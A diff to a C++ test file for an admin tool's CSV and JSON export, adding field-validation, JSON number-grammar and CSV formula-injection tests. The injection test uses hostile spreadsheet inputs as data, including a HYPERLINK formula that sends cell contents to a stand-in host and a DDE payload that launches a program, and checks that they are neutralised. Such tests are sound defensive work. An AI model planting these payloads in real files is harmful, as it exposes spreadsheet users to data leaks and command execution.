@@ -38,6 +38,8 @@ TEST(AdminFields, ValuesFollowTheFormsRules)
         {"phoneNumber", "555 0142", false, ""},
         {"sysopName", "Dana Whitfield", true, "Dana Whitfield"},
         {"sysopName", "", false, ""},
+        {"sysopName", "   ", false, ""},
+        {"sysopName", " Dana ", true, " Dana "},
         {"sysopName", "tab\there", false, ""},
         {"description", "one\ntwo\r\nthree\rfour", true, "one\r\ntwo\r\nthree\r\nfour"},
         {"description", std::string(254, 'x'), true, std::string(254, 'x')},
@@ -140,6 +142,61 @@ TEST(AdminFormats, JsonAndCsvRowsAndTheJsonComingBack)
         EXPECT_FALSE(ParseListingsJson(bad, parsed, error)) << bad;
     EXPECT_TRUE(ParseListingsJson(" [ ] ", parsed, error));
     EXPECT_TRUE(parsed.empty());
+}
+
+TEST(AdminFormats, CsvCellsNeverStartAFormula)
+{
+    struct Case {
+        std::string description, cell;
+    } cases[] = {
+        {"=HYPERLINK(\"http://x/\"&A1,\"Click me\")", "\"'=HYPERLINK(\"\"http://x/\"\"&A1,\"\"Click me\"\")\""},
+        {"+1+2", "'+1+2"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"\r\nline", "\"'\r\nline\""},
+        {"a=1", "a=1"},
+        {"plain", "plain"},
+    };
+    for (const Case& c : cases) {
+        Listing l{};
+        l.sysopName.set("S");
+        l.description.set(c.description);
+        const std::string csv = RowsToCsv({{1, &l, false, false}});
+        EXPECT_NE(csv.find(",S,,,,," + c.cell + ","), std::string::npos) << c.description << "\n" << csv;
+        // JSON keeps the exact text.
+        std::vector<JsonListing> parsed;
+        std::string error;
+        ASSERT_TRUE(ParseListingsJson(RowsToJson({{1, &l, false, false}}), parsed, error)) << error;
+        EXPECT_EQ(parsed[0]["description"], c.description);
+    }
+    // A sysop name of the same kind, at the start of its cell.
+    Listing l{};
+    l.sysopName.set("=cmd|' /C calc'!A0");
+    EXPECT_NE(RowsToCsv({{1, &l, false, false}}).find("\r\n1,,'=cmd|' /C calc'!A0,"), std::string::npos);
+}
+
+TEST(AdminFormats, JsonValuesThatAreNoStringsAreNamed)
+{
+    std::vector<JsonListing> parsed;
+    std::vector<std::vector<std::string>> others;
+    std::string error;
+    ASSERT_TRUE(ParseListingsJson(R"([{"slot": 3, "city": "X", "extra": [1, {"a": null}], "n": -0.5e+3},
+                                      {"ok": true}])",
+                                  parsed, error, &others))
+        << error;
+    ASSERT_EQ(others.size(), 2u);
+    EXPECT_EQ(others[0], (std::vector<std::string>{"slot", "extra", "n"}));
+    EXPECT_EQ(others[1], (std::vector<std::string>{"ok"}));
+    EXPECT_EQ(parsed[0].size(), 1u);
+    // Numbers follow JSON's grammar: a lone sign or a word is none.
+    for (const char* bad : {"-", "+1", "01", "1.", ".5", "1e", "-a", "0x10", "1-2", "nul"}) {
+        const std::string text = std::string("[{\"n\": ") + bad + "}]";
+        EXPECT_FALSE(ParseListingsJson(text, parsed, error)) << bad;
+    }
+    for (const char* good : {"0", "-0", "12", "1.25", "-3e7", "2E-2"}) {
+        const std::string text = std::string("[{\"n\": ") + good + "}]";
+        EXPECT_TRUE(ParseListingsJson(text, parsed, error)) << good << ": " << error;
+    }
 }
 
 } // namespace
